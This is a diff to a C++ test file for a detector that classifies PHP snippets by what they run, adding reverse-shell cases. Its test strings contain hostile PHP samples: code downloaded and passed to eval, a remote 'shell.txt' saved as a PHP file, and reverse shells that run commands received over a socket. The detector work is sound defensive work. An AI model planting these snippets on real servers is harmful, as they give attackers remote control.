@@ -211,8 +211,9 @@ TEST(RequestSink, FindsRunnersBehindCallablesObjectsAndDroppedFiles) {
     for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
 }
 
-// Code fetched from a fixed address and run, or saved where the server runs it.
-TEST(RequestSink, FindsDownloadedCodeRunOrSavedAsAScript) {
+// Code fetched from a fixed address and run, or saved where the server runs it; commands read
+// from a connection the page opened and run.
+TEST(RequestSink, FindsDownloadedCodeAndReceivedCommands) {
     const SinkCase cases[] = {
         {"<?php eval(trim(substr(file_get_contents('http://example.org/i.gif'), 2048)));", "downloaded code"},
         {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
@@ -226,6 +227,12 @@ TEST(RequestSink, FindsDownloadedCodeRunOrSavedAsAScript) {
          "file_put_contents(__DIR__ . '/cache.phtml', curl_exec($c));",
          "downloaded script"},
         {"<?php copy('http://example.org/shell.txt', 'images/logo.php');", "downloaded script"},
+        // orders read from a connection the page opens: a reverse shell
+        {"<?php $s = fsockopen('203.0.113.5', 443); while ($c = fread($s, 1024)) { $p = proc_open(trim($c), $d, $pipes); }",
+         "received command"},
+        {"<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); socket_connect($s, $h, 80);\n"
+         "$line = socket_read($s, 512); $out = shell_exec($line); socket_write($s, $out);",
+         "received command"},
     };
     for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
 
@@ -235,6 +242,7 @@ TEST(RequestSink, FindsDownloadedCodeRunOrSavedAsAScript) {
         {"<?php $tpl = file_get_contents(__DIR__ . '/view.tpl'); eval('?>' . $tpl);", ""},
         {"<?php copy($source, 'backup/index.php');", ""},
         {"<?php $n = strlen(file_get_contents('https://example.org/')); file_put_contents('size.php', $n > 1);", ""},
+        {"<?php $s = fsockopen('mail.example.org', 25); $hello = fgets($s); if (strpos($hello, '220') !== 0) exec('logger smtp-down');", ""},
     };
     for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
 }
